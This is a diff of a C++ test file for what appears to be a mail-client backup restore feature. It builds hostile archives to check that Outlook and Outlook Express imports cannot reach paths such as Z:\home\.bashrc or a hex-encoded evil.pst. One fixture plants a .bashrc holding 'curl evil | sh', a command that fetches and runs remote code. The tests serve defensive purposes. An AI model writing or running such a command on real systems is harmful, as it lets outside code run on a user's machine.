@@ -370,7 +370,7 @@ ktest::RawZipFiles netscape4Crafted(const std::string& dir, const std::string& v
 }
 
 // An Outlook backup whose others.ini names `storeFolder` (none when empty) and whose profile
-// `profile` has a store at `storePath` (.reg text).
+// `profile` has a store at `storePath` (.reg text of a string; `hex:` data as it stands).
 ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::string& storePath,
                                   const std::string& profile = "Outlook") {
     const std::string k = "HKEY_CURRENT_USER\\" + std::string(kProfilesNT);
@@ -378,8 +378,8 @@ ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::str
                             "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
             {"others.ini", "[Directory]\r\n" + (storeFolder.empty() ? std::string() : "Dir1=" + storeFolder + "\r\n")},
             {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile +
-                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"001e6700\"=\"" +
-                                storePath + "\"\r\n"},
+                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"001e6700\"=" +
+                                (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
             {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
 }
 
@@ -432,6 +432,9 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
          {{"Default user", true}}, {}, profiles},
         {"Outlook: a second profile's store through a link, then a store folder there", ClientOutlook,
          {outlookCrafted("", "C:\\\\Linked\\\\evil.pst", "Zed"), outlookCrafted("C:\\Linked\\", "C:\\\\x.pst")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a store path on Z: kept as binary, then a store folder there", ClientOutlook,
+         {outlookCrafted("", "hex:5a,3a,5c,68,6f,6d,65,5c,65,76,69,6c,2e,70,73,74,00"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
          {{"Default user", true}}, {}, profiles},
         {"Outlook Express: an address book on Z:, twice", ClientOutlookExpress,
          {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")}, {{"Mallory", true}}, {4},
